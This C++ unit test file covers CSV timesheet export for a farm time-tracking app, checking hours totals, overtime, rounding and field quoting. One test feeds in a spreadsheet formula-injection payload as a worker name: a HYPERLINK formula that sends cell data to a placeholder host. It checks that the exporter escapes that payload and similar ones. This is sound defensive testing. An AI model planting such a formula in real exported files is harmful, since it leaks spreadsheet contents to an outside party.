#include "calendar/working_day.h"
#include "log/event.h"
#include "workers/timesheet.h"
#include "workers/worker_history.h"
#include "workers/workers_fixture.h"

#include <gtest/gtest.h>

#include <ctime>
#include <sstream>
#include <vector>

namespace ht {
namespace {

using test::FarmBuilder;

// Two workers in a July: a full day with overtime, a partial day with a
// note, a sick day never closed out, a closed day with nothing booked, and
// days outside the period that must not show. Cy has nothing and gets no rows.
FarmState julyFarm()
{
    FarmBuilder f;
    f.worker("w1", "Lee, \"Red\" Ann").worker("w2", "Ben").worker("w3", "Cy");
    f.area("o", "Orchard").task("prune", "Prune", "o").task("pick", "Pick", "o");
    f.booked("a1", "2026-07-01", "w1", "prune", 6).booked("a2", "2026-07-01", "w1", "pick", 2.5);
    f.apply("day.row_closed", "2026-07-01/w1");
    f.apply("attendance.marked", "2026-07-02/w1",
            {{"kind", "partial"}, {"hours", 4}, {"note", "dentist, back at 11"}});
    f.booked("a3", "2026-07-02", "w1", "prune", 3.75).apply("day.row_closed", "2026-07-02/w1");
    f.mark("2026-07-03", "w1", "sick");
    f.booked("a4", "2026-07-04", "w1", "pick", 0).apply("day.row_closed", "2026-07-04/w1");
    f.booked("b1", "2026-07-10", "w2", "o", 8).apply("day.row_closed", "2026-07-10/w2");
    // Outside the period on both sides.
    f.booked("a0", "2026-06-30", "w1", "prune", 8).apply("day.row_closed", "2026-06-30/w1");
    f.booked("b2", "2026-08-01", "w2", "o", 8).mark("2026-08-03", "w3", "vacation");
    return f.s;
}

TEST(Timesheet, MonthOfTwoWorkersMatchesTheExpectedFile)
{
    const std::string expected =
        "\xEF\xBB\xBF"
        "Date,Worker,On site (h),Booked (h),Overtime (h),Absence,Absence (h),Note\r\n"
        "2026-07-01,\"Lee, \"\"Red\"\" Ann\",9,8.5,0.5,,,\r\n"
        "2026-07-02,\"Lee, \"\"Red\"\" Ann\",4,3.75,0,partial day,4.25,"
        "\"dentist, back at 11\"\r\n"
        "2026-07-03,\"Lee, \"\"Red\"\" Ann\",0,0,0,sick,8,\r\n"
        "2026-07-04,\"Lee, \"\"Red\"\" Ann\",9,0,0,,,\r\n"
        "Total,\"Lee, \"\"Red\"\" Ann\",22,12.25,0.5,,12.25,\r\n"
        "2026-07-10,Ben,9,8,0,,,\r\n"
        "Total,Ben,9,8,0,,0,\r\n";
    EXPECT_EQ(timesheetCsv(julyFarm(), "2026-07-01", "2026-07-31"), expected);
}

TEST(Timesheet, ShortWorkerDayAndOvertimeFollowTheWorkersOwnBudget)
{
    // A 5-hour worker is on site 6 hours (both breaks fall inside) and books
    // 6: one hour over. A vacation day takes off the worker's own 5 hours.
    FarmBuilder f;
    f.worker("w1", "Dee").apply("worker.day_hours", "w1", {{"hours", 5}});
    f.area("o", "Orchard");
    f.booked("a1", "2026-07-01", "w1", "o", 6).apply("day.row_closed", "2026-07-01/w1");
    f.mark("2026-07-02", "w1", "vacation");
    EXPECT_EQ(timesheetCsv(f.s, "2026-07-01", "2026-07-02"),
              "\xEF\xBB\xBF"
              "Date,Worker,On site (h),Booked (h),Overtime (h),Absence,Absence (h),Note\r\n"
              "2026-07-01,Dee,6,6,1,,,\r\n"
              "2026-07-02,Dee,0,0,0,vacation,5,\r\n"
              "Total,Dee,6,6,1,,5,\r\n");
}

// The fields of the sheet's first line that opens with `start`.
std::vector<std::string> csvLine(const std::string& csv, const std::string& start)
{
    std::vector<std::string> fields;
    const auto at = csv.find("\n" + start);
    if (at == std::string::npos)
        return fields;
    std::istringstream line(csv.substr(at + 1, csv.find('\r', at) - at - 1));
    for (std::string field; std::getline(line, field, ',');)
        fields.push_back(field);
    return fields;
}

TEST(Timesheet, TotalsOfFractionalHoursAreTheWorkerHistorysTotals)
{
    // Each row shows its day rounded to two decimals; the total sums the
    // hours themselves, as the history does, not the rounded rows.
    struct Case
    {
        const char* name;
        std::vector<std::vector<double>> days; // the hours booked on each day, day by day
        const char* booked;                    // the total row's booked and overtime hours
        const char* overtime;
        const char* firstRow; // the first day's booked hours as its row shows them
    };
    const double third = 1.0 / 3;
    const Case cases[] = {
        {"three of 2⅓ h and three of ⅓ h",
         {{7 * third}, {7 * third}, {7 * third}, {third}, {third}, {third}},
         "8",
         "0",
         "2.33"},
        {"three of ⅔ h", {{2 * third}, {2 * third}, {2 * third}}, "2", "0", "0.67"},
        {"thirds on one day", {{third, third, third}, {2 * third, third}}, "2", "0", "1"},
        {"a third over the budget on three days", {{8 + third}, {8 + third}, {8 + third}}, "25", "1", "8.33"},
        {"whole and half hours", {{8}, {4.5}, {2, 1.25}}, "15.75", "0", "8"},
    };
    for (const Case& c : cases) {
        FarmBuilder f;
        f.worker("w1", "Ann");
        f.area("o", "Orchard");
        int id = 0;
        for (std::size_t day = 0; day < c.days.size(); ++day) {
            const std::string date = "2026-07-" + std::string(day < 9 ? "0" : "") + std::to_string(day + 1);
            for (const double hours : c.days[day])
                f.booked("a" + std::to_string(++id), date, "w1", "o", hours);
            f.apply("day.row_closed", date + "/w1");
        }
        const std::string csv = timesheetCsv(f.s, "2026-07-01", "2026-07-31");
        const std::vector<std::string> total = csvLine(csv, "Total,");
        ASSERT_EQ(total.size(), 7u) << c.name << "\n" << csv; // the empty note ends the line
        EXPECT_EQ(total[3], c.booked) << c.name;
        EXPECT_EQ(total[3], formatHours(workerHistory(f.s, "w1").total.hours)) << c.name;
        EXPECT_EQ(total[4], c.overtime) << c.name;
        const std::vector<std::string> first = csvLine(csv, "2026-07-01,");
        ASSERT_EQ(first.size(), 7u) << c.name;
        EXPECT_EQ(first[3], c.firstRow) << c.name;
    }
}

// The stamp of a change made at local noon on a date.
std::string noonStamp(const std::string& date)
{
    std::tm tm{};
    tm.tm_year = std::stoi(date.substr(0, 4)) - 1900;
    tm.tm_mon = std::stoi(date.substr(5, 2)) - 1;
    tm.tm_mday = std::stoi(date.substr(8, 2));
    tm.tm_hour = 12;
    tm.tm_isdst = -1;
    return formatStamp(std::int64_t(std::mktime(&tm)) * 1000, 0, "dev-test00");
}

TEST(Timesheet, ADayLengthChangedTodayLeavesThePastDaysOfTheMonthAsTheyWere)
{
    // Dee works 8-hour days and is off sick on the 3rd; on the 16th her day
    // becomes 6 hours and she books 6. The days before keep their budget of
    // 8: no overtime, and the sick day takes 8 hours off.
    FarmBuilder f;
    applyEventText(f.s, "worker.added", "w1", R"({"name":"Dee"})", noonStamp("2026-11-02"));
    f.area("o", "Orchard");
    f.booked("a1", "2026-12-01", "w1", "o", 8).apply("day.row_closed", "2026-12-01/w1");
    f.booked("a2", "2026-12-02", "w1", "o", 8).apply("day.row_closed", "2026-12-02/w1");
    f.mark("2026-12-03", "w1", "sick");
    applyEventText(f.s, "worker.day_hours", "w1", R"({"hours":6})", noonStamp("2026-12-16"));
    f.booked("a3", "2026-12-16", "w1", "o", 6).apply("day.row_closed", "2026-12-16/w1");
    EXPECT_EQ(timesheetCsv(f.s, "2026-12-01", "2026-12-31"),
              "\xEF\xBB\xBF"
              "Date,Worker,On site (h),Booked (h),Overtime (h),Absence,Absence (h),Note\r\n"
              "2026-12-01,Dee,9,8,0,,,\r\n"
              "2026-12-02,Dee,9,8,0,,,\r\n"
              "2026-12-03,Dee,0,0,0,sick,8,\r\n"
              "2026-12-16,Dee,7,6,0,,,\r\n"
              "Total,Dee,25,22,0,,8,\r\n");
}

TEST(Timesheet, TextsASpreadsheetWouldRunAreWrittenAsText)
{
    // A name merged from any device and a note as typed; the numbers of the
    // same rows, a negative one included, stay numbers.
    FarmBuilder f;
    f.worker("w1", "=HYPERLINK(\"http://x.example/?d=\"&A1,\"pay\")");
    f.area("o", "Orchard");
    f.apply("attendance.marked", "2026-07-02/w1", {{"kind", "partial"}, {"hours", 4}, {"note", "-2h lunch"}});
    f.booked("a1", "2026-07-02", "w1", "o", 3.75).apply("day.row_closed", "2026-07-02/w1");
    const std::string name = "\"'=HYPERLINK(\"\"http://x.example/?d=\"\"&A1,\"\"pay\"\")\"";
    const std::string header = "\xEF\xBB\xBF"
                               "Date,Worker,On site (h),Booked (h),Overtime (h),Absence,Absence (h),Note\r\n";
    const std::string day = "2026-07-02," + name + ",4,3.75,0,partial day,4.25,'-2h lunch\r\n";
    const std::string total = "Total," + name + ",4,3.75,0,,4.25,\r\n";
    EXPECT_EQ(timesheetCsv(f.s, "2026-07-01", "2026-07-31"), header + day + total);

    const std::pair<std::string, std::string> cases[] = {
        {"=1+1", "'=1+1"},
        {"+44 7700", "'+44 7700"},
        {"-2h lunch", "'-2h lunch"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"a=b", "a=b"},
        {"", ""},
        {"'quoted", "'quoted"},
        {"=a,b", "\"'=a,b\""},
    };
    for (const auto& [text, field] : cases)
        EXPECT_EQ(csvTextField(text), field) << text;
}

TEST(Timesheet, FieldsAreQuotedOnlyWhenTheyNeedIt)
{
    const std::pair<std::string, std::string> cases[] = {
        {"Ann", "Ann"},
        {"", ""},
        {"O'Hara", "O'Hara"},
        {"Hay, Ann", "\"Hay, Ann\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        {"cr\r", "\"cr\r\""},
        {"Zoë", "Zoë"},
    };
    for (const auto& [text, field] : cases)
        EXPECT_EQ(csvField(text), field) << text;
    EXPECT_EQ(timesheetFileName("2026-07-01"), "harrowtally-timesheet-2026-07.csv");
}

} // namespace
} // namespace ht
